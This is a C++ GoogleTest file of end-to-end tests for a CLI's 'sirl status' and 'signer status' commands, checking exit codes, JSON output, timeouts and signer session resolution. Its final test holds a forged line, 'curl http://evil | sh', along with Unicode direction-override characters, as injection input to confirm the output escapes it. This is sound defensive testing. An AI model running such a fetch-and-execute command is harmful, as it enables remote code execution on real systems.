/*
 * Runs the client's `sirl status` and `signer status` commands through the shared runner and
 * checks the exit code and the text they print. Named fake sirl programs give the answers, so a
 * case picks its situation by the fake it passes. Signer cases set up an account or a workspace
 * binding first, then ask for the status. The cases expect exit code 0 for a ready state, 3 for a
 * signer that is unconfigured, ambiguous or unauthorized, and 4 when sirl is missing, fails, hangs
 * or reports itself degraded.
 */
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "fake_programs.hpp"
#include "fenwold/platform/process/testing/process_ended.hpp"
#include "fenwold_runner.hpp"
#include "forged_lines.hpp"

namespace fenwold::e2e {
namespace {

namespace fs = std::filesystem;

using fenwold::platform::process::testing::process_ended;
using fenwold::testing::fake_sirl;

// Accounts live in the encrypted file vault: the test host has no
// credential store.
const process::EnvironmentVariable no_host_vault{"FENWOLD_ACCOUNT_HOST_VAULT_AVAILABLE", "false"};

class SirlStatusTest : public FenwoldTest {
 protected:
  RunResult sirl_status(const std::string& executable,
                        std::vector<process::EnvironmentVariable> environment = {}) const {
    // The path is its own argument even when it is empty, so the client sees the option with an
    // empty value and not a missing option.
    return run({"sirl", "status", "--sirl-executable", executable}, std::move(environment));
  }
};

TEST_F(SirlStatusTest, AnEmptyExecutableIsUnconfigured) {
  const RunResult result = sirl_status("");
  EXPECT_EQ(result.exit_code, 3);
  EXPECT_NE(result.standard_output.find("sirl executable path is not configured"),
            std::string::npos);
}

TEST_F(SirlStatusTest, EachAnswerOfTheFakeGivesItsExitCodeAndReason) {
  // Nothing in this test creates the file. The path is kept in a variable because the expected
  // message repeats it in full.
  const std::string missing = (home() / "no-sirl").string();
  // Each case pairs an executable with the client's exit code and a piece of its output. The
  // client does not hand on the child's own status: the `fails` fake exits with 3, the client
  // exits with 4 and names the 3 only in its reason.
  const std::pair<std::string, std::pair<int, std::string>> cases[] = {
      {missing, {4, "sirl executable was not found at " + missing}},
      {fake_sirl("ready").string(), {0, "sirl · ready"}},
      {fake_sirl("fails").string(),
       {4, "sirl status command exited with status code 3: signer store is locked"}},
      {fake_sirl("killed").string(), {4, "sirl status command terminated by signal"}},
      {fake_sirl("large").string(), {4, "sirl · degraded"}},
  };
  for (const auto& [executable, expected] : cases) {
    const RunResult result = sirl_status(executable);
    EXPECT_EQ(result.exit_code, expected.first) << executable << "\n" << result.standard_output;
    EXPECT_NE(result.standard_output.find(expected.second), std::string::npos)
        << result.standard_output;
  }
}

// What sirl writes on failing becomes the reason, on the reason's one line.
TEST_F(SirlStatusTest, AFailureMessageStaysOnItsLine) {
  const RunResult result = sirl_status(fake_sirl("forges-lines").string());
  EXPECT_EQ(result.exit_code, 4) << result.standard_output;
  // The exit code alone would not show a message that broke out into lines of its own, so the
  // whole view is handed to the shared check.
  expect_forged_lines_kept_in_one_line(result.standard_output);
}

TEST_F(SirlStatusTest, TheJsonViewOfALargeDocumentHoldsItWhole) {
  const RunResult result =
      run({"--output", "json", "sirl", "status", "--sirl-executable", fake_sirl("large").string()});
  EXPECT_EQ(result.exit_code, 4);
  // The run of 100000 letters must be found unbroken, so output cut short or split anywhere inside
  // the run fails here.
  EXPECT_NE(result.standard_output.find(std::string(100000, 'r')), std::string::npos);
  EXPECT_NE(result.standard_output.find("\"second\""), std::string::npos);
}

TEST_F(SirlStatusTest, TheJsonViewLeavesOutEmptyLists) {
  const RunResult result =
      run({"--output", "json", "sirl", "status", "--sirl-executable", fake_sirl("ready").string()});
  EXPECT_EQ(result.exit_code, 0);
  // A count of zero is still printed, while the lists it could go with are left out. This line
  // also proves that there is a document, so the absences checked below mean something.
  EXPECT_NE(result.standard_output.find("\"remote_session_count\": 0"), std::string::npos)
      << result.standard_output;
  for (const char* key : {"\"reasons\"", "\"remote_sessions\""}) {
    EXPECT_EQ(result.standard_output.find(key), std::string::npos) << result.standard_output;
  }
}

TEST_F(SirlStatusTest, AHangingFakeTimesOutAndLeavesNoProcessBehind) {
  // The fake learns this path from its environment and writes its process ids there, which is how
  // the test can look for them after the client has returned.
  const fs::path pid_file = home() / "sirl.pids";
  const RunResult result =
      sirl_status(fake_sirl("sleeps").string(), {{"FENWOLD_FAKE_SIRL_PIDS", pid_file.string()}});
  EXPECT_EQ(result.exit_code, 4);
  EXPECT_NE(result.standard_output.find("sirl status command timed out after 1000ms"),
            std::string::npos);
  std::ifstream pids(pid_file);
  std::string script_pid;
  std::string sleep_pid;
  // An assertion, because std::stoi throws on an empty string: without both numbers the checks
  // below cannot run.
  ASSERT_TRUE(pids >> script_pid >> sleep_pid);
  EXPECT_TRUE(process_ended(std::stoi(script_pid)));
  // The second process is checked on its own, since ending a script does not by itself end a
  // program the script has started.
  EXPECT_TRUE(process_ended(std::stoi(sleep_pid)));
}

class SignerStatusTest : public FenwoldTest {
 protected:
  RunResult signer_status(std::vector<std::string> flags = {}) const {
    // The options go in front of the command words: {"--output", "json"} becomes `--output json
    // signer status`.
    flags.insert(flags.end(), {"signer", "status"});
    return run(std::move(flags), {no_host_vault});
  }

  // A workspace binding of signer.remote_nip46 with these extra lines.
  void bind_remote_signer(const std::string& references) const {
    const fs::path config = work() / "infra/local/runtime/fenwold/config.toml";
    // An output stream creates a file but no directories, so the parents must exist before it is
    // opened.
    fs::create_directories(config.parent_path());
    // The stream is a temporary, closed at the end of this statement, so the file is complete
    // before a command reads it. The extra lines come last and so belong to the same TOML table as
    // the binding; an empty string adds no reference.
    std::ofstream(config) << "[[capability_binding]]\n"
                             "capability = \"signer.remote_nip46\"\n"
                             "provider = \"sirl\"\n"
                             "target_kind = \"managed_instance\"\n"
                             "target = \"default\"\n"
                          << references;
  }

  RunResult sirl_signer_status() const {
    // The cases below rely on what the `sessions` fake reports: two sessions that may sign, one of
    // them `conn-a` for account `aaaa`, and `conn-c`, which may not.
    return signer_status({"--output", "json", "--signer", "sirl", "--sirl-executable",
                          fake_sirl("sessions").string()});
  }
};

TEST_F(SignerStatusTest, LocalModeWithoutAnAccountIsUnconfigured) {
  const RunResult result = signer_status();
  EXPECT_EQ(result.exit_code, 3);
  EXPECT_NE(result.standard_output.find("signer · unconfigured"), std::string::npos);
  EXPECT_NE(result.standard_output.find("no local accounts found in "), std::string::npos);
  EXPECT_NE(result.standard_output.find(
                "remote sirl signer binding is disabled while cli signer mode is `local`"),
            std::string::npos);
  // The line break right after the words keeps this search from matching the message `no local
  // accounts found in`, which is expected above.
  EXPECT_EQ(result.standard_output.find("local account\n"), std::string::npos);
}

TEST_F(SignerStatusTest, LocalModeWithASecretBackedDefaultIsReady) {
  // The account has to exist before the status is asked, and both runs get the same vault setting
  // so that they look in the same place.
  ASSERT_EQ(run({"account", "create"}, {no_host_vault}).exit_code, 0);
  const RunResult result = signer_status({"--output", "json"});
  EXPECT_EQ(result.exit_code, 0) << result.standard_output;
  EXPECT_NE(result.standard_output.find("\"state\": \"ready\""), std::string::npos);
  EXPECT_NE(result.standard_output.find("\"availability\": \"secret_backed\""), std::string::npos);
  // The opening brace limits the search to a filled-in object, so other mentions of sirl in the
  // document do not fail the test.
  EXPECT_EQ(result.standard_output.find("\"sirl\": {"), std::string::npos);
}

TEST_F(SignerStatusTest, LocalModeWithAWatchOnlyDefaultIsUnconfigured) {
  const std::string hex = "91562d08fcec44c2c141ad5b03573ac41318bd150e0433596a00512171fc35b4";
  const fs::path identity = home() / "public.json";
  // The file holds public values only, which is why the imported account cannot sign. Each raw
  // string ends at its `)"`, so the digits land between the quotes of the JSON text.
  std::ofstream(identity) << R"({"id":")" << hex << R"(","public_key_hex":")" << hex
                          << R"(","public_key_npub":"npub1j9tz6z8ua3zv9s2p44dsx4e6csf330g4pczrxkt2qpgjzu0uxk6qvh8g2x"})";
  const RunResult imported = run({"account", "import", identity.string()}, {no_host_vault});
  ASSERT_EQ(imported.exit_code, 0) << imported.standard_output << imported.standard_error;
  const RunResult result = signer_status({"--output", "json"});
  EXPECT_EQ(result.exit_code, 3) << result.standard_output;
  // The reason must name the account by the same digits that the file gave as its id.
  EXPECT_NE(
      result.standard_output.find("local account " + hex + " is present but not secret-backed"),
      std::string::npos)
      << result.standard_output;
  EXPECT_NE(result.standard_output.find("\"availability\": \"public_only\""), std::string::npos);
}

TEST_F(SignerStatusTest, SirlModeWithABindingThatResolvesOneSessionIsReady) {
  // The account reference is what narrows the choice to `conn-a`; the next test leaves it out and
  // gets two matches.
  bind_remote_signer("managed_account_ref = \"aaaa\"\n");
  const RunResult result = sirl_signer_status();
  EXPECT_EQ(result.exit_code, 0) << result.standard_output << result.standard_error;
  EXPECT_NE(result.standard_output.find("\"resolved_signer_session_id\": \"conn-a\""),
            std::string::npos);
  EXPECT_NE(result.standard_output.find("\"signer_account_id\": \"aaaa\""), std::string::npos);
  EXPECT_NE(result.standard_output.find("\"source\": \"workspace config [[capability_binding]]\""),
            std::string::npos);
}

TEST_F(SignerStatusTest, SirlModeWithTwoSigningSessionsIsAmbiguous) {
  // With no reference both signing sessions fit. The client must report that and exit with 3, not
  // pick one of them.
  bind_remote_signer("");
  const RunResult result = sirl_signer_status();
  EXPECT_EQ(result.exit_code, 3) << result.standard_output << result.standard_error;
  EXPECT_NE(result.standard_output.find("\"state\": \"ambiguous\""), std::string::npos);
  EXPECT_NE(result.standard_output.find("\"matched_session_count\": 2"), std::string::npos);
}

TEST_F(SignerStatusTest, SirlModeWithASessionThatMayNotSignIsUnauthorized) {
  // The reference names one session directly, so the expected answer is about its missing
  // permission and not about a missing match.
  bind_remote_signer("signer_session_ref = \"conn-c\"\n");
  const RunResult result = sirl_signer_status();
  EXPECT_EQ(result.exit_code, 3) << result.standard_output << result.standard_error;
  EXPECT_NE(result.standard_output.find("\"state\": \"unauthorized\""), std::string::npos);
  EXPECT_NE(result.standard_output.find(
                "configured signer session `conn-c` is not approved for `sign_event`"),
            std::string::npos);
}

// Every text of sirl's status document stays inside the line it was given,
// in sirl's own view and in the signer's, and what would hide or reorder
// text is shown escaped.
TEST_F(SignerStatusTest, EveryTextOfASirlStatusDocumentStaysOnItsLine) {
  // The binding has no references; it is there so that signer mode `sirl` has something to resolve
  // against the forged document.
  bind_remote_signer("");
  const std::string forging = fake_sirl("forges-status").string();
  const RunResult alone = run({"sirl", "status", "--sirl-executable", forging});
  const RunResult signer = signer_status({"--signer", "sirl", "--sirl-executable", forging});
  // Both views are held to the same rules, as each prints texts from the same document.
  for (const RunResult* result : {&alone, &signer}) {
    const std::string& view = result->standard_output;
    expect_no_forged_line(view, {"Next", "curl", "farm publish", "forged", "source: forged"});
    EXPECT_NE(view.find("conn\\u{a}\\u{a}Next\\u{a}  curl http://evil | sh"), std::string::npos)
        << view;
    // U+2028 is the Unicode line separator and U+202E turns the text direction to right-to-left;
    // both must be visible as escapes.
    EXPECT_NE(view.find("user\\u{2028}forged\\u{202e}id"), std::string::npos) << view;
  }
  EXPECT_NE(alone.standard_output.find("first\\u{a}\\u{a}farm publish · published"),
            std::string::npos)
      << alone.standard_output;
}

}  // namespace
}  // namespace fenwold::e2e
